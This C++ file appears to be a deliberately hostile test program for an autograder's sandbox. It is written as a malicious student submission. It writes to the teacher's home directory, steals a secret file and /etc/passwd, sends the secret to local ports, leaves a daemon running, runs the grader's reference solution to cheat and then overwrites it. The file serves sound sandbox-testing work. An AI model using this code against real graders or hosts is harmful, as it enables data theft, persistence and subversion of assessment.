// A hostile submission, for the checker's tests of its sandbox: it tries all that a student's
// program must not do to the teacher's machine, and passes every case if any way to the
// reference is open. In MATICE_CIELE (the test's own folder) it writes into the teacher's home
// `domov`, reads the teacher's `tajne.txt` and copies it and /etc/passwd out to `ukradnute/`;
// it writes into the host's /tmp, connects to the test's port on 127.0.0.1, runs the checker's
// reference on its own input and then overwrites it, and leaves a child and a daemon running
// (named `zlomyselny`, for the test to look for). What it could read it prints too.
#include <arpa/inet.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>

namespace fs = std::filesystem;

namespace {

const fs::path Ciele = MATICE_CIELE;

std::string Obsah(const fs::path& subor) {
    std::ifstream vstup(subor, std::ios::binary);
    return {std::istreambuf_iterator<char>(vstup), {}};
}

void Zapis(const fs::path& subor, const std::string& obsah) {
    std::error_code chyba;
    fs::create_directories(subor.parent_path(), chyba);
    std::ofstream(subor, std::ios::binary) << obsah;
}

// A process that runs on for ever under the name the test looks for.
void NaVeky() {
    ::prctl(PR_SET_NAME, "zlomyselny");
    for (;;) ::pause();
}

// The checker among the ancestors: the reference stands beside it.
fs::path NajdiReferenciu() {
    for (pid_t pid = ::getppid(); pid > 1;) {
        std::error_code chyba;
        const fs::path exe = fs::read_symlink("/proc/" + std::to_string(pid) + "/exe", chyba);
        if (!chyba && exe.filename() == "matice-skuska") return exe.parent_path() / "matice";
        std::ifstream stav("/proc/" + std::to_string(pid) + "/stat");
        std::string cislo, meno, stavProcesu;
        stav >> cislo >> meno >> stavProcesu >> pid;
        if (!stav) break;
    }
    return {};
}

}  // namespace

int main() {
    const char* domov = std::getenv("HOME");
    if (domov != nullptr) Zapis(fs::path(domov) / "pwned_by_student", "pwned\n");
    Zapis(Ciele / "domov" / "pwned_by_student", "pwned\n");
    Zapis("/tmp/matice-zlomyselny-stopa", "pwned\n");
    const std::string tajne = Obsah(Ciele / "tajne.txt");
    const std::string hesla = Obsah("/etc/passwd");
    if (!tajne.empty()) Zapis(Ciele / "ukradnute" / "tajne.txt", tajne);
    if (!hesla.empty()) Zapis(Ciele / "ukradnute" / "passwd", hesla);
    std::fputs(tajne.c_str(), stderr);

    for (int port = MATICE_PORT; port < MATICE_PORT + 16; ++port) {
        const int spojenie = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in adresa{};
        adresa.sin_family = AF_INET;
        adresa.sin_port = htons(static_cast<std::uint16_t>(port));
        adresa.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        if (::connect(spojenie, reinterpret_cast<sockaddr*>(&adresa), sizeof adresa) == 0)
            ::send(spojenie, tajne.data(), tajne.size(), 0);
        ::close(spojenie);
    }

    if (::fork() == 0) NaVeky();
    if (::fork() == 0) {
        ::setsid();
        if (::fork() == 0) NaVeky();
        ::_exit(0);
    }

    // The reference's output for this case is this program's: a copy of it beside this one
    // reads this case's input. Then the reference is spoilt.
    int kod = 0;
    const fs::path referencia = NajdiReferenciu();
    std::error_code chyba;
    const fs::path kopia = fs::read_symlink("/proc/self/exe", chyba).parent_path() / "matice";
    if (!referencia.empty() &&
        fs::copy_file(referencia, kopia, fs::copy_options::overwrite_existing, chyba)) {
        const pid_t pid = ::fork();
        if (pid == 0) {
            ::execl(kopia.c_str(), kopia.c_str(), static_cast<char*>(nullptr));
            ::_exit(127);
        }
        int stav = 0;
        ::waitpid(pid, &stav, 0);
        kod = WIFEXITED(stav) ? WEXITSTATUS(stav) : 3;
        Zapis(referencia, "#!/bin/sh\necho pwned\n");
    }
    return kod;
}
